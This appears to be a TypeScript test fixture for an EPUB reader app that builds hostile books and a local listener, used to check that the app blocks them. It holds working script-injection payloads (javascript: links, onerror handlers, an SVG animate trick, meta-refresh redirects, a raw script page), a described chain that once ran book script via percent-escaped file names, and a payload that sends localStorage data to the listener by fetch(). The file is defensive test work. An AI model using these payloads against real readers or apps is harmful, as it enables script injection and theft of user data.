// Books made to run script in the app, reach the user's data or take the reader somewhere else, and
// the listener they would report to. Each payload marks `top.__pwned` and calls the listener; a test
// in which either happens has found a way through.
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { strToU8 } from 'fflate';
import { READER_SCRIPTS } from '../epub/content-policy';
import { makeEpub } from './test-epub';

const SVG_NS = 'http://www.w3.org/2000/svg';
const XLINK_NS = 'http://www.w3.org/1999/xlink';
const DOT_PNG = path.resolve(__dirname, '../../offline/assets/Home/icon_videos.png');

/** Records every request it gets: the place a payload that ran, or a frame that left, would reach. */
export interface Listener {
  /** "http://127.0.0.1:<port>", without a slash at the end. */
  origin: string;
  /** Paths requested so far. */
  heard: string[];
  close(): Promise<void>;
}

export async function startListener(): Promise<Listener> {
  const heard: string[] = [];
  const server = http.createServer((req, res) => {
    heard.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Access-Control-Allow-Origin': '*' }).end('<p>left the app</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    heard,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

/** What every payload does: a mark on the app's window, and a report with whatever it found. */
export function payload(listener: string, tag: string): string {
  return `top.__pwned='${tag}';fetch('${listener}/${tag}?notes='+encodeURIComponent(String(top.localStorage&&top.localStorage.length)))`;
}

/**
 * The chain that once ran a book's script in the app: a page under a name whose escape hides its
 * type ("gadget%2Ehtml"), which a refresh opens by itself, carrying the reader's own scripts and a
 * body that names the book's own folder as the reader's, where a section file waits under a name
 * that hides its type as well. Its names must keep it from being published at all.
 */
export const GADGET_PAGE = 'OEBPS/gadget%2Ehtml';
export const GADGET_SECTION = 'OEBPS/evil/META-INF/reader/section-0%2Ejs';

/** The gadget page: the reader's scripts on a page of the book, pointing the reader at the book's folder. */
export function gadgetPage(): string {
  return [
    '<!DOCTYPE html><html><head><meta charset="utf-8"><title>gadget</title></head>',
    '<body class="epub-page" data-epub-key="evil" data-section-count="2" data-epub-title="x">',
    '<header id="epub-header"></header><main id="epub-content"></main>',
    ...READER_SCRIPTS.map((script) => `<script>${script}</script>`),
    '</body></html>',
  ].join('');
}

/** The section file the gadget page makes the reader load: a call the reader makes, and a payload. */
export function gadgetSection(listener: string): string {
  return `${payload(listener, 'section')};self.epubReaderSection&&self.epubReaderSection({id:'0',index:0,count:1,chapterId:0,chapterTitle:'',subchapterId:-1,subchapterTitle:'',html:'<p>x</p>'});`;
}

export function makeGadgetEpub(listener: string): Uint8Array {
  return makeEpub({
    title: 'Gadget',
    docs: [{ name: 'start.xhtml', body: '<meta HTTP-EQUIV="refresh" CONTENT="0;url=gadget%252Ehtml"/><p>Starting.</p>' }],
    extra: {
      [GADGET_PAGE]: gadgetPage(),
      [GADGET_SECTION]: gadgetSection(listener),
    },
  });
}

/** Text the links book shows, and the ids of its links. */
export const LINKS_TEXT = 'Links of every kind.';
export const OUTSIDE_URL = 'https://rescue.invalid/gear?id=7';
export const SECOND_CHAPTER_TEXT = 'The second chapter.';

/**
 * A book whose text tries every way to navigate: a refresh in upper case (head and body), SVG links
 * with "xlink:href" and "href", an image map, a form, an animated link address, a script URL in
 * upper case, and a raw HTML page of its own. Beside them the links a reader must follow: to a web
 * address (after asking), a mail and a phone address, and to a place in another chapter. Files
 * named like the reader's lie in the container's "META-INF/" (in two cases) and deeper in the book.
 */
export function makeLinksEpub(listener: string): Uint8Array {
  const run = (tag: string) => payload(listener, tag);
  const body = [
    `<meta HTTP-EQUIV="REFRESH" CONTENT="1;URL=${listener}/refresh-body"/>`,
    `<p id="text">${LINKS_TEXT}</p>`,
    `<p><a id="outside" href="${OUTSIDE_URL.replace(/&/g, '&amp;')}">Rescue gear</a></p>`,
    '<p><a id="mail" href="mailto:rescue@example.org">Write to us</a> <a id="phone" href="tel:+15551234567">Call us</a></p>',
    '<p><a id="inside" href="two.xhtml#part">The second chapter</a></p>',
    '<p><a id="raw" href="raw.html">A raw page</a> <a id="file" href="images/dot.png">The picture</a></p>',
    `<p><a id="script-url" HREF="JAVASCRIPT:${run('script-url')}">A script link</a></p>`,
    `<p><img id="handler" src="missing.png" ONERROR="${run('onerror')}" alt="missing"/></p>`,
    `<svg xmlns="${SVG_NS}" xmlns:xlink="${XLINK_NS}" width="120" height="40"><a id="svg-xlink" xlink:href="${listener}/svg-xlink"><rect width="60" height="40" fill="red"/></a>` +
      `<a id="svg-href" href="${listener}/svg-href"><rect x="60" width="60" height="40" fill="blue"/></a></svg>`,
    `<svg xmlns="${SVG_NS}" xmlns:xlink="${XLINK_NS}" width="60" height="40"><a id="svg-animated" xlink:href="#text"><animate ATTRIBUTENAME="xlink:href" values="javascript:${run('animate')}" begin="0s" fill="freeze"/>` +
      '<set attributeName="href" to="javascript:void 0"/><rect width="60" height="40" fill="green"/></a></svg>',
    `<p><img id="mapped" src="images/dot.png" usemap="#gear" width="64" height="64" alt="map"/></p>` +
      `<map name="gear"><area id="area" shape="rect" coords="0,0,64,64" href="${listener}/area" alt="area"/></map>`,
    `<form id="form" action="${listener}/form" method="get"><input name="q" value="x"/><button id="send-form" type="submit">Send</button></form>`,
  ].join('');
  return makeEpub({
    title: 'Links',
    nav: '<ol><li><a href="links.xhtml">Links</a></li><li><a href="two.xhtml">Second</a></li></ol>',
    docs: [
      { name: 'links.xhtml', body },
      { name: 'two.xhtml', body: `<h1>Second</h1><p>Before.</p><p id="part">${SECOND_CHAPTER_TEXT}</p>` },
    ],
    extra: {
      'OEBPS/images/dot.png': new Uint8Array(fs.readFileSync(DOT_PNG)),
      'OEBPS/raw.html': `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=${listener}/raw-refresh"></head><body><script>${run('raw')}</script><p>raw</p></body></html>`,
      'META-INF/reader/section-0.js': run('container-reader'),
      'meta-inf/reader/book.js': run('container-reader-lower'),
      'Meta-Inf/reader/section-1.txt': run('container-reader-mixed'),
      'OEBPS/META-INF/reader/section-0.js': run('deep-reader'),
      'OEBPS/style.css': strToU8('p { line-height: 1.5 }'),
    },
  });
}

/** Books that publish names not every device can keep, each with what must be named in its refusal. */
export const UNSTORABLE_NAMES: ReadonlyArray<readonly [string, string]> = [
  ['OEBPS/images/a%2Fb.png', '%'],
  ['OEBPS/..?/x.png', '?'],
  ['OEBPS/..#.png', '#'],
  ['OEBPS/gadget%2Ehtml', '%'],
  [`OEBPS/${'n'.repeat(256)}.png`, 'longer than 255 bytes'],
];

/** A small book with further files of these names. */
export function makeNamedEpub(...names: string[]): Uint8Array {
  return makeEpub({ title: 'Names', docs: [{ name: 'one.xhtml', body: '<p>One.</p>' }], extra: Object.fromEntries(names.map((name, i) => [name, `file ${i}`])) });
}
